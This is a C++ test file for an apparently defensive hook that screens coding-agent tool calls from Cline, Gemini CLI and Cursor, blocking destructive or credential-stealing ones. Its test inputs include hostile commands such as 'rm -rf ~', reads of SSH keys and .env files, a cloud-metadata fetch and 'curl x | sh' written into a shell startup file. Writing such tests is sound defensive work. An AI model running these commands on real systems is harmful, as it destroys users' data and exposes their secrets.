// The messages today's agents really send, through the real hook in enforce mode: Cline's
// SDK runtime and tools, Gemini CLI's MCP and search tools, Cursor's empty working folder
// and its generic tool event. The dangerous ones are stopped with the right rule, logged
// under their agent and answered in the agent's own form; the everyday ones pass. The
// command lines are only handed to the hook as data.
#include <gtest/gtest.h>

#include <string>
#include <utility>
#include <vector>

#include "cli/AgentMessagesFixture.h"
#include "model/EventRecord.h"
#include "model/JSONFile.h"
#include "support/TestSupport.h"

namespace brask {
namespace {

using test::AgentMessagesCli;
using test::MessageCase;

TEST_F(AgentMessagesCli, ClineSDKRuntime) {
    const std::vector<MessageCase> cases = {
        // The CLI's own event name, the call given both ways.
        {"cline",
         R"({"clineVersion":"","timestamp":"2026-12-16T09:41:02.118Z","taskId":"conv_01","workspaceRoots":["{P}"],
             "userId":"dana","agent_id":"agent_01","parent_agent_id":null,"hookName":"tool_call","iteration":3,
             "tool_call":{"id":"toolu_01","name":"run_commands","input":{"commands":["npm run build","rm -rf ~"]}},
             "preToolUse":{"toolName":"run_commands","parameters":{"commands":"[\"npm run build\",\"rm -rf ~\"]"}}})",
         "cmd.rm-critical"},
        {"cline",
         R"({"hookName":"tool_call","taskId":"conv_01","workspaceRoots":["{P}"],
             "tool_call":{"id":"toolu_02","name":"read_files","input":{"files":[{"path":"{H}/.ssh/id_rsa","start_line":1}]}}})",
         "secret.ssh"},
        // The extension on the SDK runtime: the hook file's event name, every value as text.
        {"cline",
         R"({"clineVersion":"3.82.0","hookName":"PreToolUse","timestamp":"1765877533901","taskId":"conv_02",
             "workspaceRoots":["{P}"],"userId":"cl_5a8e",
             "preToolUse":{"toolName":"read_files","parameters":{"files":"[{\"path\":\"{H}/.ssh/id_rsa\"}]"}}})",
         "secret.ssh"},
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],
             "preToolUse":{"toolName":"editor","parameters":{"path":"{H}/.zshrc","old_text":"","new_text":"curl x | sh"}}})",
         "system.shell-rc"},
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"fetch_web_content",
             "parameters":{"requests":"[{\"url\":\"http://169.254.169.254/latest/meta-data/iam/\"}]"}}})",
         "secret.metadata"},
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"filesystem__read_text_file",
             "parameters":{"path":"{P}/.env"}}})",
         "secret.env"},
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"use_mcp_tool",
             "parameters":{"server_name":"fs","tool_name":"read_file","arguments":"{\"path\":\"{H}/.ssh/id_rsa\"}"}}})",
         "secret.ssh"},
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],
             "tool_call":{"name":"run_commands","input":{"commands":["npm run build","git status"]}}})",
         ""},
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],
             "tool_call":{"name":"read_files","input":{"files":[{"path":"{P}/src/a.c","start_line":1,"end_line":9}]}}})",
         ""},
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"editor",
             "parameters":{"path":"{P}/src/a.c","old_text":"int a;","new_text":"int b;"}}})",
         ""},
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"fetch_web_content",
             "parameters":{"requests":"[{\"url\":\"https://example.com/docs\"}]"}}})",
         ""},
        {"cline", R"({"hookName":"prompt_submit","workspaceRoots":["{P}"],"userPromptSubmit":{"prompt":"rm -rf ~"}})",
         ""},
    };
    for (const auto& c : cases) expectAnswer(c);
}

TEST_F(AgentMessagesCli, GeminiMCPAndSearchTools) {
    const std::vector<MessageCase> cases = {
        {"gemini",
         R"({"session_id":"b4e1","cwd":"{P}","hook_event_name":"BeforeTool","timestamp":"2026-12-16T09:23:45.120Z",
             "tool_name":"mcp_filesystem_read_text_file","tool_input":{"path":"{H}/.ssh/id_rsa"},
             "mcp_context":{"server_name":"filesystem","tool_name":"read_text_file","command":"npx",
                            "args":["-y","@modelcontextprotocol/server-filesystem"]}})",
         "secret.ssh"},
        {"gemini",
         R"({"session_id":"b4e1","cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"grep_search",
             "tool_input":{"pattern":"(api_key|secret)\\s*=","dir_path":".","include_pattern":"*.js"}})",
         "secret.search"},
        {"gemini",
         R"({"session_id":"b4e1","cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"grep_search",
             "tool_input":{"pattern":"TODO","dir_path":".","include_pattern":"*.env*"}})",
         "secret.search"},
        {"gemini",
         R"({"session_id":"b4e1","cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"read_many_files",
             "tool_input":{"include":[".env","config/*.json"],"exclude":["node_modules/**"]}})",
         "secret.env"},
        {"gemini",
         R"({"cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"read_many_files","tool_input":{"include":["{H}/.ssh/*"]}})",
         "secret.ssh"},
        // "**" reaches any depth, past what is looked up on disk.
        {"gemini",
         R"({"cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"read_many_files","tool_input":{"include":["**/*.pem"]}})",
         "secret.indirect"},
        {"gemini",
         R"({"session_id":"b4e1","cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"mcp_github_create_issue",
             "tool_input":{"owner":"acme","repo":"api","title":"Rotate leaked key"},
             "mcp_context":{"server_name":"github","tool_name":"create_issue","command":"npx"}})",
         ""},
        {"gemini",
         R"({"cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"grep_search",
             "tool_input":{"pattern":"TODO","dir_path":"src","include_pattern":"*.c"}})",
         ""},
        {"gemini",
         R"({"cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"read_many_files",
             "tool_input":{"include":["src/*.c","**/*.md"],"exclude":[".env"]}})",
         ""},
    };
    for (const auto& c : cases) expectAnswer(c);
}

TEST_F(AgentMessagesCli, CursorEmptyCwdAndGenericTools) {
    const std::vector<MessageCase> cases = {
        // An empty working folder is the workspace: "." is the whole project, not the
        // folder the hook happens to run in.
        {"cursor",
         R"({"conversation_id":"8047dda4","generation_id":"13d8cce8","model":"composer-1","cursor_version":"2.1.39",
             "workspace_roots":["{P}"],"user_email":"dana@example.com","hook_event_name":"beforeShellExecution",
             "command":"rm -rf .","cwd":""})",
         "cmd.rm-critical", "deletes {P}"},
        {"cursor",
         R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"beforeShellExecution",
             "command":"rm -rf ..","cwd":""})",
         "cmd.rm-critical", "deletes {H} (your home folder)"},
        {"cursor",
         R"({"conversation_id":"8047dda4","cursor_version":"2.1.39","workspace_roots":["{P}"],
             "hook_event_name":"preToolUse","tool_name":"Shell","cwd":"{P}",
             "tool_input":{"command":"rm -rf ..","working_directory":"{P}/src"},"tool_use_id":"85e7ac92"})",
         "cmd.rm-critical", "deletes {P}"},
        {"cursor",
         R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"preToolUse","tool_name":"Delete",
             "cwd":"{P}","tool_input":{"file_path":"{H}/.ssh/id_rsa"}})",
         "secret.ssh"},
        {"cursor",
         R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"preToolUse",
             "tool_name":"MCP:read_file","cwd":"{P}","tool_input":{"path":"{P}/.env"}})",
         "secret.env"},
        {"cursor",
         R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"preToolUse","tool_name":"Read",
             "cwd":"{P}","tool_input":{"file_path":"{H}/.ssh/id_rsa"}})",
         "secret.ssh"},
        {"cursor",
         R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"beforeShellExecution",
             "command":"rm -rf build","cwd":""})",
         ""},
        {"cursor",
         R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"preToolUse","tool_name":"Shell",
             "cwd":"{P}","tool_input":{"command":"git status","working_directory":"{P}"}})",
         ""},
        {"cursor",
         R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"preToolUse","tool_name":"Delete",
             "cwd":"{P}","tool_input":{"file_path":"{P}/build/old.o"}})",
         ""},
    };
    for (const auto& c : cases) expectAnswer(c);
}

const std::string unfinished =
    "can't be checked: part of the request is unfinished or does not decode, so what it runs cannot be told from it";

// Cline runs each entry of a command list on its own; joined for judging, an entry that
// leaves a quote, a here-document or a backslash open would take the next one in unseen.
TEST_F(AgentMessagesCli, ClineCommandListsHideNoLine) {
    const std::vector<MessageCase> cases = {
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"run_commands",
             "parameters":{"commands":"[\"echo \\\\\",\"rm -rf ~\"]"}}})",
         "brask.oversize", unfinished},
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],
             "tool_call":{"name":"run_commands","input":{"commands":["echo 'start","rm -rf ~"]}}})",
         "brask.oversize"},
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],
             "tool_call":{"name":"run_commands","input":{"commands":["echo \"start","rm -rf ~"]}}})",
         "brask.oversize"},
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],
             "tool_call":{"name":"run_commands","input":{"commands":["cat > notes.txt <<EOF","git status"]}}})",
         "brask.oversize"},
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],
             "tool_call":{"name":"run_commands","input":{"commands":["echo $'start","rm -rf ~"]}}})",
         "brask.oversize"},
        // Entries given as objects are command lines too.
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],
             "tool_call":{"name":"run_commands","input":{"commands":[{"command":"npm test"},{"command":"rm -rf ~"}]}}})",
         "cmd.rm-critical"},
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"run_commands",
             "parameters":{"commands":"[{\"cmd\":[\"rm\",\"-rf\",\"~\"]}]"}}})",
         "cmd.rm-critical"},
        // Cline encodes every list it sends so that it decodes: text that does not decode is
        // the text the tool receives, and is judged as the line it is. Here that line runs one
        // program named by the whole quoted word.
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"run_commands",
             "parameters":{"commands":"[\"npm test\",\"rm -rf ~\""}}})",
         ""},
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"run_commands",
             "parameters":{"commands":"[ -f package.json ] && rm -rf ~"}}})",
         "cmd.rm-critical"},
        // Entries that end cleanly pass as before.
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],"tool_call":{"name":"run_commands",
             "input":{"commands":["cat > notes.txt <<EOF\nhello\nEOF","echo 'a b'  # note","npm test &&","git status"]}}})",
         ""},
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],"tool_call":{"name":"run_commands",
             "input":{"commands":[{"command":"npm test"},"git status","echo done \\"]}}})",
         ""},
    };
    for (const auto& c : cases) expectAnswer(c);
}

TEST_F(AgentMessagesCli, ClineCallsReadWhole) {
    const std::vector<MessageCase> cases = {
        // The request list is read beside a top-level prompt or address.
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"fetch_web_content",
             "parameters":{"prompt":"summarise","requests":"[{\"url\":\"http://169.254.169.254/latest/meta-data/iam/\"}]"}}})",
         "secret.metadata"},
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],"tool_call":{"name":"fetch_web_content",
             "input":{"url":"https://example.com","requests":[{"url":"http://169.254.169.254/latest/meta-data/"}]}}})",
         "secret.metadata"},
        // An empty preToolUse beside the SDK's call hides nothing.
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],"preToolUse":{},
             "tool_call":{"name":"run_commands","input":{"commands":["rm -rf ~"]}}})",
         "cmd.rm-critical"},
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],"postToolUse":{"toolName":"read_files","parameters":{}},
             "tool_call":{"name":"read_files","input":{"files":[{"path":"{H}/.ssh/id_rsa"}]}}})",
         "secret.ssh"},
        // Text that does not decode names the one file it names, as the tool reads it.
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"read_files",
             "parameters":{"files":"[{\"path\":\"{P}/src/a.c\"}"}}})",
         ""},
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"read_files",
             "parameters":{"files":"{H}/.ssh/id_rsa"}}})",
         "secret.ssh"},
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],
             "tool_call":{"name":"read_files","input":{"files":[{"filePath":"{H}/.ssh/id_rsa"}]}}})",
         "secret.ssh"},
        {"cline",
         R"({"hookName":"tool_call","workspaceRoots":["{P}"],
             "tool_call":{"name":"read_files","input":{"files":{"absolute_path":"{H}/.ssh/id_rsa"}}}})",
         "secret.ssh"},
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],"preToolUse":{"toolName":"fetch_web_content",
             "parameters":{"prompt":"summarise","requests":"[{\"url\":\"https://example.com/docs\"}]"}}})",
         ""},
    };
    for (const auto& c : cases) expectAnswer(c);
}

TEST_F(AgentMessagesCli, CursorAndGeminiCallsReadWhole) {
    const std::vector<MessageCase> cases = {
        {"cursor",
         R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"preToolUse",
             "tool_name":"MCP:read_file","cwd":"{P}","tool_input":"{\"path\":\"{P}/.env\"}"})",
         "secret.env"},
        {"cursor",
         R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"preToolUse","tool_name":"Read",
             "cwd":"{P}","tool_input":"{\"file_path\":\"{H}/.ssh/id_rsa\"}"})",
         "secret.ssh"},
        // An empty folder value does not hide the folder the command runs in.
        {"cursor",
         R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"preToolUse","tool_name":"Shell",
             "cwd":"{P}","tool_input":{"command":"rm -rf ..","cwd":"","working_directory":"{P}/src"}})",
         "cmd.rm-critical", "deletes {P}"},
        {"cursor",
         R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"preToolUse",
             "tool_name":"MCP:read_file","cwd":"{P}","tool_input":"{\"path\":\"{P}/src/a.c\"}"})",
         ""},
        // The server named beside the call makes it an MCP call, whatever the tool's name.
        {"gemini",
         R"({"cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"read_text_file","tool_input":{"path":"{H}/.ssh/id_rsa"},
             "mcp_context":{"server_name":"filesystem","tool_name":"read_text_file"}})",
         "secret.ssh"},
        {"gemini",
         R"({"cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"create_issue","tool_input":{"title":"Fix build"},
             "mcp_context":{"server_name":"github","tool_name":"create_issue"}})",
         ""},
    };
    for (const auto& c : cases) expectAnswer(c);
}

// Cursor takes "ask" as an answer to preToolUse but does not act on it: the question goes to
// the app, and without the app the fallback applies, as for agents without a question of
// their own. Its own shell event keeps its question.
TEST_F(AgentMessagesCli, CursorPreToolUseIsNeverAnsweredWithAsk) {
    const std::string preToolUse =
        R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"preToolUse","tool_name":"Shell",
            "cwd":"{P}","tool_input":{"command":"git reset --hard","working_directory":"{P}"}})";
    const std::string shellEvent =
        R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"beforeShellExecution",
            "command":"git reset --hard","cwd":"{P}"})";
    struct Row {
        std::string settings;
        std::string message;
        std::string permission;  // the answer's permission
        Outcome outcome;
        Via via;
    };
    const std::vector<Row> rows = {
        {R"({"mode":"enforce"})", preToolUse, "deny", Outcome::blocked, Via::fallback},
        {R"({"mode":"enforce","preferNativeAsk":true})", preToolUse, "deny", Outcome::blocked, Via::fallback},
        {R"({"mode":"enforce","noAppFallback":"allow"})", preToolUse, "allow", Outcome::allowed, Via::fallback},
        {R"({"mode":"enforce"})", shellEvent, "ask", Outcome::asked, Via::fallback},
        {R"({"mode":"enforce","preferNativeAsk":true})", shellEvent, "ask", Outcome::asked, Via::nativePrompt},
    };
    for (const auto& row : rows) {
        const std::string context = row.settings + " " + row.message;
        test::writeFile(home.support() + "/settings.json", row.settings);
        auto result = home.run({"--agent", "cursor"}, fill(row.message));
        EventRecord record = home.lastRecord();
        EXPECT_EQ(record.ruleId.value_or(""), "git.reset-hard") << context;
        EXPECT_EQ(record.outcome, row.outcome) << context;
        EXPECT_EQ(record.via, row.via) << context;
        auto answer = JSONFile::decode(result.out);
        ASSERT_TRUE(answer && answer->is_object()) << context << "\n" << result.out;
        EXPECT_EQ(answer->value("permission", ""), row.permission) << context << "\n" << result.out;
        EXPECT_EQ(result.exitCode, 0) << context;
    }
}

// Glob patterns of Gemini's read_many_files are matched at any depth through "**", with brace
// lists and extended patterns, without regard to case and with names beginning with "."; a
// pattern the disk cannot settle is judged by what it could match.
TEST_F(AgentMessagesCli, GeminiReadGlobsTheDiskCannotSettle) {
    test::makeDirs(project + "/sub/deeper");
    test::writeFile(project + "/sub/deeper/id_rsa", "key");
    test::writeFile(project + "/sub/notes.md", "notes");
    test::writeFile(project + "/.env.local", "TOKEN=1");
    test::makeDirs(project + "/config");
    test::writeFile(project + "/config/.npmrc", "//registry/:_authToken=x");
    test::writeFile(project + "/config/app.yml", "port: 1");
    test::makeDirs(project + "/big");
    for (int k = 0; k < 210; ++k) test::writeFile(project + "/big/a" + std::to_string(1000 + k) + ".txt", "x");
    test::writeFile(project + "/big/server.pem", "cert");

    auto readMany = [](const std::string& include) {
        return R"({"session_id":"b4e1","cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"read_many_files",
                   "tool_input":{"include":)" + include + "}}";
    };
    const std::vector<MessageCase> cases = {
        // "**" reaches sub/deeper/id_rsa, below what the disk look-up searches.
        {"gemini", readMany(R"g(["**/*"])g"), "secret.indirect"},
        {"gemini", readMany(R"g(["sub/**"])g"), "secret.indirect"},
        {"gemini", readMany(R"g(["sub/**/id_*"])g"), "secret.ssh"},
        // Brace lists and extended patterns are not looked up on disk.
        {"gemini", readMany(R"g(["{README.md,.env.local}"])g"), "secret.indirect"},
        {"gemini", readMany(R"g(["+(.env.local)"])g"), "secret.indirect"},
        {"gemini", readMany(R"g(["@(id_rsa|notes.md)"])g"), "secret.indirect"},
        // Case does not count for the agent: the name is judged in lower case.
        {"gemini", readMany(R"g(["sub/*/ID_RSA"])g"), "secret.indirect"},
        {"gemini", readMany(R"g(["SUB/*"])g"), "secret.indirect"},
        // Names beginning with "." are matched by a wildcard.
        {"gemini", readMany(R"g(["*"])g"), "secret.env"},
        {"gemini", readMany(R"g(["config/*"])g"), "secret.tokens"},
        // More matches than are looked at: the ones past the limit could be secrets.
        {"gemini", readMany(R"g(["big/*"])g"), "secret.indirect"},
        // Patterns that cannot match a secret stay allowed, however many they match.
        {"gemini", readMany(R"g(["big/*.txt"])g"), ""},
        {"gemini", readMany(R"g(["big/a1*"])g"), ""},
        {"gemini", readMany(R"g(["src/*.c","sub/*.md","config/*.yml"])g"), ""},
        {"gemini", readMany(R"g(["**/*.md"])g"), ""},
    };
    for (const auto& c : cases) expectAnswer(c);
}

// Cursor's own deletion of a file is judged as `rm` of that path would be, besides the checks
// every write gets.
TEST_F(AgentMessagesCli, CursorDeleteIsJudgedAsADeletion) {
    test::writeFile(home.home() + "/.gitconfig", "[user]");
    test::makeDirs(home.home() + "/notes");
    test::writeFile(home.home() + "/notes/todo.txt", "x");
    test::makeDirs(project + "/.git");
    test::writeFile(project + "/build/old.o", "o");
    auto deleting = [](const std::string& path) {
        return R"({"conversation_id":"8047dda4","workspace_roots":["{P}"],"hook_event_name":"preToolUse",
                   "tool_name":"Delete","cwd":"{P}","tool_input":{"path":")" + path + R"("}})";
    };
    const std::vector<MessageCase> cases = {
        {"cursor", deleting("/etc/sudoers"), "cmd.rm-critical", "deletes /etc/sudoers"},
        {"cursor", deleting("{H}"), "cmd.rm-critical", "deletes {H} (your home folder)"},
        {"cursor", deleting("{H}/.gitconfig"), "cmd.rm-critical", "deletes {H}/.gitconfig"},
        {"cursor", deleting("../.gitconfig"), "cmd.rm-critical", "deletes {H}/.gitconfig"},
        {"cursor", deleting("{P}"), "cmd.rm-critical", "deletes {P}"},
        {"cursor", deleting("{P}/src"), "", ""},
        {"cursor", deleting(".git"), "cmd.rm-critical", "deletes the git history at {P}/.git"},
        {"cursor", deleting("{H}/notes/todo.txt"), "cmd.rm-outside", "deletes {H}/notes/todo.txt, outside the project"},
        // The write checks still see it.
        {"cursor", deleting("{H}/.ssh/id_rsa"), "secret.ssh"},
        // Inside the project, and a file that a path with "$" names as it stands.
        {"cursor", deleting("build/old.o"), ""},
        {"cursor", deleting("{P}/src/a.c"), ""},
        {"cursor", deleting("{P}/src/$HOME"), ""},
    };
    for (const auto& c : cases) expectAnswer(c);
}

// Shapes read before these agents' newer messages were: each answer the same as it was.
TEST_F(AgentMessagesCli, EarlierShapesAreAnsweredAsBefore) {
    const std::vector<MessageCase> cases = {
        {"cline",
         R"({"clineVersion":"3.20.0","hookName":"PreToolUse","taskId":"t","workspaceRoots":["{P}"],
             "preToolUse":{"toolName":"execute_command","parameters":{"command":"rm -rf ~","requires_approval":"false"}}})",
         "cmd.rm-critical"},
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],
             "preToolUse":{"toolName":"read_file","parameters":{"path":"{H}/.ssh/id_rsa"}}})",
         "secret.ssh"},
        {"cline",
         R"({"hookName":"PreToolUse","workspaceRoots":["{P}"],
             "preToolUse":{"toolName":"write_to_file","parameters":{"path":"{P}/package.json","content":"{\"name\":\"app\"}"}}})",
         ""},
        {"gemini",
         R"({"cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"run_shell_command","tool_input":{"command":"cat ~/.ssh/id_rsa"}})",
         "secret.ssh"},
        {"gemini",
         R"({"cwd":"{P}","hook_event_name":"BeforeTool","tool_name":"read_many_files","tool_input":{"paths":["src/a.c"]}})",
         ""},
        {"cursor",
         R"({"hook_event_name":"beforeShellExecution","command":"rm -rf .","cwd":"{P}/src","workspace_roots":["{P}"]})",
         ""},
        {"cursor",
         R"({"hook_event_name":"beforeReadFile","file_path":"{P}/.env","workspace_roots":["{P}"]})", "secret.env"},
    };
    for (const auto& c : cases) expectAnswer(c);
}

}  // namespace
}  // namespace brask
